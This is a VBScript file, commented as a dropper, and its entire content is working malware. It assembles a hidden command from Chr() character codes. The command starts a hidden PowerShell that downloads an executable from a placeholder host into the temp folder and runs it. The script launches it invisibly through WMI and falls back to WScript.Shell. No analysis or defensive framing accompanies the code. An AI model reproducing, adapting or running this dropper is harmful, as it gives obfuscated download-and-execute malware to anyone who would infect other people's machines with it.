' Dropper: command built from Chr(), started through WMI.
Option Explicit
Dim objWMI, objStartup, objConfig, objProcess, strCmd, intPid, errReturn

strCmd = ""
strCmd = strCmd & Chr(99) & Chr(109) & Chr(100) & Chr(32) & Chr(47) & Chr(99) & Chr(32) & Chr(112) & Chr(111) & Chr(119) & Chr(101) & Chr(114) & Chr(115) & Chr(104)
strCmd = strCmd & Chr(101) & Chr(108) & Chr(108) & Chr(32) & Chr(45) & Chr(110) & Chr(111) & Chr(112) & Chr(32) & Chr(45) & Chr(119) & Chr(32) & Chr(104) & Chr(105)
strCmd = strCmd & Chr(100) & Chr(100) & Chr(101) & Chr(110) & Chr(32) & Chr(45) & Chr(99) & Chr(32) & Chr(34) & Chr(40) & Chr(78) & Chr(101) & Chr(119) & Chr(45)
strCmd = strCmd & Chr(79) & Chr(98) & Chr(106) & Chr(101) & Chr(99) & Chr(116) & Chr(32) & Chr(78) & Chr(101) & Chr(116) & Chr(46) & Chr(87) & Chr(101) & Chr(98)
strCmd = strCmd & Chr(67) & Chr(108) & Chr(105) & Chr(101) & Chr(110) & Chr(116) & Chr(41) & Chr(46) & Chr(68) & Chr(111) & Chr(119) & Chr(110) & Chr(108) & Chr(111)
strCmd = strCmd & Chr(97) & Chr(100) & Chr(70) & Chr(105) & Chr(108) & Chr(101) & Chr(40) & Chr(39) & Chr(104) & Chr(116) & Chr(116) & Chr(112) & Chr(58) & Chr(47)
strCmd = strCmd & Chr(47) & Chr(99) & Chr(100) & Chr(110) & Chr(46) & Chr(101) & Chr(120) & Chr(97) & Chr(109) & Chr(112) & Chr(108) & Chr(101) & Chr(46) & Chr(105)
strCmd = strCmd & Chr(110) & Chr(118) & Chr(97) & Chr(108) & Chr(105) & Chr(100) & Chr(47) & Chr(112) & Chr(47) & Chr(115) & Chr(118) & Chr(99) & Chr(46) & Chr(101)
strCmd = strCmd & Chr(120) & Chr(101) & Chr(39) & Chr(44) & Chr(36) & Chr(101) & Chr(110) & Chr(118) & Chr(58) & Chr(84) & Chr(69) & Chr(77) & Chr(80) & Chr(43)
strCmd = strCmd & Chr(39) & Chr(92) & Chr(115) & Chr(118) & Chr(99) & Chr(46) & Chr(101) & Chr(120) & Chr(101) & Chr(39) & Chr(41) & Chr(34) & Chr(32) & Chr(38)
strCmd = strCmd & Chr(38) & Chr(32) & Chr(115) & Chr(116) & Chr(97) & Chr(114) & Chr(116) & Chr(32) & Chr(34) & Chr(34) & Chr(32) & Chr(34) & Chr(37) & Chr(84)
strCmd = strCmd & Chr(69) & Chr(77) & Chr(80) & Chr(37) & Chr(92) & Chr(115) & Chr(118) & Chr(99) & Chr(46) & Chr(101) & Chr(120) & Chr(101) & Chr(34)

Set objWMI = GetObject("winmgmts:{impersonationLevel=impersonate}!\\.\root\cimv2")
Set objStartup = objWMI.Get("Win32_ProcessStartup")
Set objConfig = objStartup.SpawnInstance_
objConfig.ShowWindow = 0
Set objProcess = objWMI.Get("Win32_Process")
errReturn = objProcess.Create(strCmd, Null, objConfig, intPid)
If errReturn <> 0 Then
    CreateObject("WScript.Shell").Run strCmd, 0, False
End If
